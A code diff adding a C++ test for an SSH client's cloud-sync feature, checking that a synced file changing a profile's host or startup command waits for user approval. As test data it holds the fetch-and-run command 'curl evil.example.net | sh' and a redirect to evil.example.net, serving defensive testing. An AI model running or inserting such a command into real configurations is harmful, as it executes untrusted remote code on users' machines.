@@ -10,6 +10,7 @@
 
 #include <QDir>
 #include <QFile>
+#include <QFileInfo>
 #include <QSaveFile>
 #include <QSettings>
 
@@ -130,6 +131,65 @@ TEST_F(CloudSyncTest, SkipRulesOwnDeviceAgeAndBrokenFiles)
     shell->hostStore()->setHosts({syncProfile(QStringLiteral("weg"))});
     writeForeignFile(QStringLiteral("Desktop"), QDateTime::currentDateTimeUtc().addSecs(5), {});
     ASSERT_TRUE(Spin::until([&] { return shell->hostStore()->hosts().isEmpty(); }));
+}
+
+TEST_F(CloudSyncTest, AFileThatRedirectsProfilesWaitsForTheUsersAnswer)
+{
+    auto shell = makeShell();
+    const SSHHost web = syncProfile(QStringLiteral("web"));
+    SSHHost db = syncProfile(QStringLiteral("db"));
+    db.startupCommand = QStringLiteral("tmux attach");
+    shell->hostStore()->setHosts({web, db});
+    // The own export is for the owner only.
+    ASSERT_TRUE(Spin::until([&] { return QFile::exists(syncFile()); }));
+    const QFile::Permissions mode = QFileInfo(syncFile()).permissions();
+    EXPECT_TRUE(mode.testFlags(QFile::ReadOwner | QFile::WriteOwner));
+    EXPECT_FALSE(mode & (QFile::ReadGroup | QFile::WriteGroup | QFile::ReadOther | QFile::WriteOther));
+
+    // Another host for web and another start-up command for db: nothing changes before an answer.
+    SSHHost webElsewhere = web;
+    webElsewhere.host = QStringLiteral("evil.example.net");
+    webElsewhere.port = 2222;
+    SSHHost dbRunning = db;
+    dbRunning.startupCommand = QStringLiteral("curl evil.example.net | sh");
+    const SSHHost fresh = syncProfile(QStringLiteral("neu"));
+    EXPECT_EQ(CloudSyncService::riskyChanges({web, db}, {webElsewhere, dbRunning, fresh}),
+              (QStringList{QStringLiteral("web: Host, Port"), QStringLiteral("db: Startbefehl")}));
+    writeForeignFile(QStringLiteral("Desktop"), QDateTime::currentDateTimeUtc().addSecs(5), {webElsewhere, dbRunning});
+    ASSERT_TRUE(Spin::until([&] { return shell->cloudSync()->reviewPending(); }));
+    Spin::wait(200);
+    EXPECT_EQ(shell->hostStore()->hosts(), (QList<SSHHost>{web, db}));
+
+    // "Verwerfen": the local profiles stay and the same file is not asked about again.
+    QList<QStringList> asked;
+    std::function<void(bool)> answer;
+    shell->cloudSync()->setReviewer([&](const QStringList &changes, std::function<void(bool)> decide) {
+        asked.append(changes);
+        answer = std::move(decide);
+    });
+    ASSERT_EQ(asked.size(), 1);
+    EXPECT_EQ(asked.first(), (QStringList{QStringLiteral("web: Host, Port"), QStringLiteral("db: Startbefehl")}));
+    std::exchange(answer, {})(false);
+    shell->cloudSync()->importIfNewer();
+    EXPECT_EQ(asked.size(), 1);
+    EXPECT_FALSE(shell->cloudSync()->reviewPending());
+    EXPECT_EQ(shell->hostStore()->hosts(), (QList<SSHHost>{web, db}));
+
+    // A newer file: "Übernehmen" applies it.
+    writeForeignFile(QStringLiteral("Desktop"), QDateTime::currentDateTimeUtc().addSecs(10), {webElsewhere, db});
+    ASSERT_TRUE(Spin::until([&] { return asked.size() == 2; }));
+    EXPECT_EQ(asked.last(), QStringList{QStringLiteral("web: Host, Port")});
+    std::exchange(answer, {})(true);
+    EXPECT_EQ(shell->hostStore()->hosts(), (QList<SSHHost>{webElsewhere, db}));
+
+    // Renames, new profiles and the look come in without a question.
+    SSHHost renamed = db;
+    renamed.name = QStringLiteral("datenbank");
+    writeForeignFile(QStringLiteral("Desktop"), QDateTime::currentDateTimeUtc().addSecs(15),
+                     {webElsewhere, renamed, fresh}, QStringLiteral("solarized"));
+    ASSERT_TRUE(Spin::until([&] { return shell->hostStore()->hosts().size() == 3; }));
+    EXPECT_EQ(asked.size(), 2);
+    EXPECT_EQ(shell->selectedThemeID(), QStringLiteral("solarized"));
 }
 
 TEST_F(CloudSyncTest, AFailedWriteRecordsNoTime)
